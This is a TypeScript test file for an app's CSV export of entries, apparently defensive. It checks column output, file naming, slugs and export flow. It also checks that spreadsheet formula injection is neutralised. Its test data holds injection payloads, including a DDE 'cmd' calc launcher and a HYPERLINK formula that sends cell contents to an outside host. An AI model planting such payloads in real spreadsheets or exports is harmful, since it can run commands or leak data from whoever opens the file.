import { execFile } from "node:child_process";
import { mkdtemp, rm, writeFile } from "node:fs/promises";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { promisify } from "node:util";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { AppClock, Clock, Date, DateTime, TagId, UserCancelledException } from "@tessik/core";
import { FileDeliveryResult } from "@tessik/common";
import { RecordingHaptics } from "@tessik/ui-kit/testing";
import { ExportEntriesUseCase, type ExportInteractions } from "./export-entries-use-case";
import { PendingEntryOpsChannel } from "../../entries/data/pending-entry-ops-channel";
import { insertEntries, openEntriesTestDatabase, type EntriesTestDatabase } from "../../entries/data/entries-dao.testing";
import { EntryRepository } from "../../entries/data/entry-repository";
import { CollectionViewIdentifier, InboxViewIdentifier, PromptViewIdentifier, TagViewIdentifier } from "../../entries/application/entry-view-identifier";
import { Tag } from "../../tags/domain/tag";
import { NoEntriesToExportException } from "../domain/export-entry";
import { exportColumns } from "./csv-export-formatter";
import { ExportService, type ExportSources } from "./export-service";
import { exportFileName, slugify } from "./export-file-name";

const run = promisify(execFile);
let database: EntriesTestDatabase;
let folder: string;
const today = Date.fromDateTime(DateTime.local(2025, 3, 7));
const tags = new Map([
  ["t1", new Tag({ id: new TagId("t1"), label: "work" })],
  ["t2", new Tag({ id: new TagId("t2"), label: "a|b" })],
]);

function serviceWith(sources: Partial<ExportSources> = {}): ExportService {
  const repository = new EntryRepository(database.db, new PendingEntryOpsChannel());
  return new ExportService(repository, { tagsById: tags, collections: [], filters: [], prompts: [], viewConfigs: [], ...sources }, () => today);
}

const tricky = ["Milk, eggs", 'Say "hi"', "two\nlines", "=SUM(A1:A2)", "cr\rhere"];
// Titles a spreadsheet would run, and how they are written: defused with a leading apostrophe.
const formulas: readonly (readonly [string, string])[] = [
  ["=1+2", "'=1+2"],
  ["+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"],
  ["-2+3", "'-2+3"],
  ["@SUM(A1:A2)", "'@SUM(A1:A2)"],
  ["\t=1", "'\t=1"],
  ["\r=1", "'\r=1"],
  ['=HYPERLINK("http://x/?"&A1)\nnext', `'=HYPERLINK("http://x/?"&A1)\nnext`],
  ["a=b-c", "a=b-c"],
];

beforeAll(async () => {
  AppClock.setForTesting(Clock.fixed(DateTime.utc(2025, 3, 7, 12)));
  database = await openEntriesTestDatabase();
  folder = await mkdtemp(join(tmpdir(), "tessik-export-"));
  await database.test.db.execute("INSERT INTO collections (id, title, collapsed) VALUES ('c1', 'Été & Co', 0)");
  await insertEntries(database.test, [
    ...tricky.map((title, i) => ({ id: `e${i}`, title, createdAt: `2025-03-0${i + 1}T08:00:00.000Z` })),
    ...formulas.map(([title], i) => ({ id: `f${i}`, title, body: i === 0 ? "- item" : null, createdAt: "2025-03-05T09:00:00.000Z" })),
    {
      id: "task",
      title: "Plan",
      body: "  **bold**\n",
      status: "in_progress" as const,
      statusChangedAt: "2025-03-06T10:15:00.123Z",
      importance: 1,
      createdAt: "2025-03-06T09:00:00.000Z",
    },
    { id: "answer", kind: "note", title: "Grateful", createdAt: "2025-03-06T09:30:00.000Z" },
    { id: "dated", title: "Scheduled", schedule: { kind: "day", start: "2025-03-07" } },
    { id: "filed", title: "Filed", collectionId: "c1", parentId: "dated", tagIds: '["t1","gone","t2"]', schedule: { kind: "day", start: "2025-03-07" } },
  ]);
  await database.test.db.execute("INSERT INTO prompts (id, prompt_text) VALUES ('p1', 'What went well today?')");
  await database.test.db.execute("INSERT INTO entries_origins (id, prompt_id) VALUES ('answer', 'p1')");
});
afterAll(async () => {
  AppClock.resetForTesting();
  await database.close();
  await rm(folder, { recursive: true, force: true });
});

describe("ExportService", () => {
  it("exports the inbox as CSV that Python's csv module reads back as the same 18 columns and rows", async () => {
    const file = await serviceWith().exportEntries(InboxViewIdentifier.instance);
    expect(file.filename).toBe("tessik_export_inbox_2025-03-07.csv");
    const text = new TextDecoder().decode(file.bytes);
    expect(file.bytes[0]).not.toBe(0xef);
    expect(text.endsWith("\r\n")).toBe(false);
    expect(text.split("\r\n")[0]).toBe(exportColumns.join(","));

    const path = join(folder, file.filename);
    await writeFile(path, file.bytes);
    const script = "import csv, json, sys\nwith open(sys.argv[1], newline='', encoding='utf-8') as f:\n    print(json.dumps(list(csv.reader(f))))";
    const { stdout } = await run("python3", ["-c", script, path]);
    const [header, ...rows] = JSON.parse(stdout) as string[][];
    expect(header).toEqual([...exportColumns]);
    expect(rows.every((row) => row.length === 18)).toBe(true);
    const byId = new Map(rows.map((row) => [row[0], Object.fromEntries(exportColumns.map((column, i) => [column, row[i]]))]));
    expect(tricky.map((_, i) => byId.get(`e${i}`)?.title)).toEqual(tricky.map((title) => (title.startsWith("=") ? `'${title}` : title)));
    expect(formulas.map((_, i) => byId.get(`f${i}`)?.title)).toEqual(formulas.map(([, written]) => written));
    expect(byId.get("f0")?.body).toBe("'- item");
    expect(text).toContain("\r\nf0,2025-03-05T09:00:00.000Z,2025-03-05T09:00:00.000Z,,task,'=1+2,'- item,");
    expect(byId.get("e0")).toMatchObject({ created_at: "2025-03-01T08:00:00.000Z", kind: "task", archived_at: "", body: "", start: "", date_unit: "" });
    expect(byId.get("task")).toMatchObject({
      body: "**bold**",
      importance: "1",
      task_status: "inProgress",
      status_changed_at: "2025-03-06T10:15:00.123Z",
    });
    expect(byId.get("answer")).toMatchObject({ kind: "note", prompt_id: "p1", prompt_title: "What went well today?", task_status: "", status_changed_at: "" });
    expect(byId.has("dated")).toBe(false);

    const filed = new TextDecoder().decode((await serviceWith().exportEntries(new CollectionViewIdentifier("c1"))).bytes).split("\r\n")[1]!.split(",");
    expect([filed[0], filed[8], filed[9], filed[10], filed[11], filed[14], filed[15]]).toEqual(["filed", "c1", "Été & Co", "dated", "work|a|b", "2025-03-07", "day"]);
  });

  it("fails with NoEntriesToExportException for a view without entries of the app", async () => {
    await expect(serviceWith().exportEntries(new CollectionViewIdentifier("empty"))).rejects.toBeInstanceOf(NoEntriesToExportException);
  });

  it.each([
    ["a found collection by its slug", new CollectionViewIdentifier("c1"), "tessik_export_collection_ete-and-co_2025-03-07.csv"],
    ["a tag by its hash label", new TagViewIdentifier("t1"), "tessik_export_tag_#work_2025-03-07.csv"],
    ["a tag whose label holds path separators and reserved characters", new TagViewIdentifier("t3"), "tessik_export_tag_#home_office_ 2_3_2025-03-07.csv"],
    ["a collection that is not loaded", new CollectionViewIdentifier("missing"), "tessik_export_2025-03-07.csv"],
    ["a prompt cut to 30 characters of its slug", new PromptViewIdentifier("p2"), "tessik_export_prompt_what-is-one-thing-you-learned-_2025-03-07.csv"],
  ])("names %s", (_name, view, fileName) => {
    const service = serviceWith({
      collections: [{ value: { id: { value: "c1" }, title: "Été & Co" } } as never],
      tagsById: new Map([...tags, ["t3", new Tag({ id: new TagId("t3"), label: 'home/office\\ 2:3' })]]),
      prompts: [{ id: { value: "p2" }, promptText: "What is one thing you learned today at work?" } as never],
    });
    const name = exportFileName(service.suffixOf(view), today);
    expect(name).toBe(fileName);
    expect(name).not.toMatch(/[/\\:*?"<>|]/);
  });

  it.each([
    ["  Été & Co  ", "ete-and-co"],
    ["Ünïcödé   spaces", "unicode-spaces"],
    ["日本語", ""],
    ["œuvre @ home", "oeuvre-at-home"],
    ["x² y_z", "x2-y_z"],
  ])("slugs %j as %j", (text, slug) => {
    expect(slugify(text)).toBe(slug);
  });
});

describe("ExportEntriesUseCase", () => {
  function recordingInteractions(deliver: () => Promise<FileDeliveryResult>) {
    const events: string[] = [];
    const interactions: ExportInteractions = {
      async withExportingBanner(task) {
        events.push("banner");
        try {
          return await task();
        } finally {
          events.push("banner closed");
        }
      },
      notifyExportComplete: (result) => events.push(`exported ${result.fileName}`),
      deliverFromBytes: async (_bytes, name, mime) => {
        events.push(`deliver ${name} ${mime}`);
        return deliver();
      },
      showAlertOnFailure: (result) => events.push(`failure ${result.isSuccess ? "" : result.exception.code}`),
    };
    return { interactions, events };
  }

  it.each([
    ["delivers the file and says so", InboxViewIdentifier.instance, async () => new FileDeliveryResult("x.csv"), ["banner", "deliver tessik_export_inbox_2025-03-07.csv text/csv", "banner closed", "exported x.csv"]],
    ["closes the banner and shows the failure of an empty view", new CollectionViewIdentifier("empty"), async () => new FileDeliveryResult("x.csv"), ["banner", "banner closed", "failure no_entries_to_export"]],
    ["closes the banner on a dismissed share sheet", InboxViewIdentifier.instance, () => Promise.reject(UserCancelledException.instance), ["banner", "deliver tessik_export_inbox_2025-03-07.csv text/csv", "banner closed", "failure user_cancelled"]],
  ])("%s", async (_name, view, deliver, expected) => {
    const haptics = new RecordingHaptics();
    const { interactions, events } = recordingInteractions(deliver);
    await new ExportEntriesUseCase(serviceWith(), haptics).call(interactions, view);
    expect(events).toEqual(expected);
    expect(haptics.impacts).toEqual(["medium"]);
  });
});
